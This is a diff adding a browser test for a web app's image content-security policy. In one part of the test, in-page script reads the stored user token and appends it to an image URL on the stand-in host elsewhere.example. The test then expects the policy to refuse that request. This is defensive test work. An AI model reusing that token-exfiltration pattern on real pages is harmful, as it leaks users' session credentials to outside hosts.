@@ -12,6 +12,7 @@ import {
   openApp,
   readDebugLog,
   withApp,
+  checkPolicyViolations,
   type PhonePage,
 } from './fixture';
 
@@ -252,5 +253,46 @@ describe('signed-in user', () => {
     const text = lines.join('\n');
     expect(text).not.toContain(token!);
     expect(text).not.toMatch(/bearer\s+(?!\[hidden\])\S/i);
+  });
+});
+
+describe('picture policy', () => {
+  it("loads the services' pictures, and refuses a picture address elsewhere that a script in the page makes to carry data out", async () => {
+    // Had the policy let it through, the picture would arrive here.
+    const reached: string[] = [];
+    await page.route('https://elsewhere.example/**', (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ status: 200, contentType: 'image/gif', body: Buffer.from('R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==', 'base64') });
+    });
+    await openApp(page, '/');
+    await signIn();
+    const loaded = (selector: string) =>
+      page.locator(selector).first().evaluate((img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalWidth > 0);
+    // The website's news pictures and the account service's photo of the user.
+    await expect.poll(() => loaded(`${shown} .news-card img`)).toBe(true);
+    await expect.poll(() => loaded('#tab-button-me img[data-testid="me-photo"]')).toBe(true);
+    checkPolicyViolations();
+
+    const outcome = await page.evaluate(
+      () =>
+        new Promise<string>((resolve) => {
+          const stored = localStorage.getItem('lindora.secure.user-token') ?? '';
+          const img = new Image();
+          img.onload = () => resolve('loaded');
+          img.onerror = () => resolve('refused');
+          img.src = 'https://elsewhere.example/p.gif?t=' + encodeURIComponent(stored);
+        }),
+    );
+    expect(outcome).toBe('refused');
+    expect(reached).toEqual([]);
+    // The refusal is the policy's own (and taken here, so the test's policy check does not count it).
+    await expect.poll(() => {
+      try {
+        checkPolicyViolations();
+        return '';
+      } catch (e) {
+        return (e as Error).message;
+      }
+    }).toMatch(/img-src refused https:\/\/elsewhere\.example/);
   });
 });
